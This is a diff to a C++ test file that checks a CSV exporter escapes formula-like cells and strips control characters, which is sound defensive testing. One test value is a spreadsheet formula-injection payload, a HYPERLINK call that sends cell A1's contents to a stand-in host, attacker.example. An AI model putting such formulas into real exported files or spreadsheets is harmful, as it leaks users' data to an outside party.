@@ -238,6 +238,46 @@ TEST_F(CsvExportTest, ExportToFile_windowsPathIsRefusedAndWritesNothing) {
   EXPECT_EQ(FolderEntries(), (std::vector<std::string>{"Clients.db3"}));
 }
 
+// A value a spreadsheet would run as a formula (a name from an imported card, say) is written
+// after an apostrophe unless the job turns that off; the column names are cells too.
+TEST_F(CsvExportTest, ExportToFile_formulaLikeValuesAreWrittenAsText) {
+  struct Case {
+    std::string value, guarded;  // guarded: the cell as written by default
+  };
+  const std::vector<Case> cases = {
+      {"=HYPERLINK(\"http://attacker.example/?\"&A1,\"Click\")",
+       "\"'=HYPERLINK(\"\"http://attacker.example/?\"\"&A1,\"\"Click\"\")\""},
+      {"+1 555-0100", "\"'+1 555-0100\""},
+      {"-2+3", "\"'-2+3\""},
+      {"@SUM(A1:A9)", "\"'@SUM(A1:A9)\""},
+      {"\t=1+2", "\"'\t=1+2\""},
+      {"\r=1+2", "\"'\r=1+2\""},
+      {"\a=1+2", "\"'=1+2\""},  // a control character does not hide a formula
+      {"a=b", "\"a=b\""},
+      {" =1+2", "\" =1+2\""},
+      {"'=1", "\"'=1\""},
+      {"", "\"\""},
+  };
+  job_.headerNames = {"=Notes"};
+  job_.fieldNumbers = {16};
+  job_.rowValues.clear();
+  std::string guarded = "\"'=Notes\"\r\n", bare = "\"=Notes\"\r\n";
+  for (const Case& c : cases) {
+    job_.rowValues.push_back(
+        Insert(Client("Client " + std::to_string(job_.rowValues.size()), "", "", c.value)));
+    guarded += c.guarded + "\r\n";
+    AppendCsvValue(bare, c.value);  // as it stands, quoted
+    bare += "\r\n";
+  }
+  ASSERT_EQ(exporter_.ExportToFile(target_, job_), 1);
+  EXPECT_EQ(test::ReadFile(target_), guarded);
+
+  std::filesystem::remove(target_);
+  job_.formulasAsText = false;  // for a program that reads the file back
+  ASSERT_EQ(exporter_.ExportToFile(target_, job_), 1);
+  EXPECT_EQ(test::ReadFile(target_), bare);
+}
+
 TEST_F(CsvExportTest, ExportToFile_closedStoreWritesNothing) {
   store_.Close();
   job_.rowValues = {acme_};
@@ -256,7 +296,10 @@ TEST(CsvValues, QuotingAndFollowDates) {
                                           {"a,b", "\"a,b\""},
                                           {"say \"x\"", "\"say \"\"x\"\"\""},
                                           {"\"", "\"\"\"\""},
-                                          {"two\r\nlines", "\"two\r\nlines\""}}) {
+                                          {"two\r\nlines", "\"two\r\nlines\""},
+                                          {"tab\tkept", "\"tab\tkept\""},
+                                          // other control characters are left out
+                                          {"Evil\a\x1b[2J\b\x7f\x01", "\"Evil[2J\""}}) {
     std::string line;
     AppendCsvValue(line, c.value);
     EXPECT_EQ(line, c.csv) << c.value;
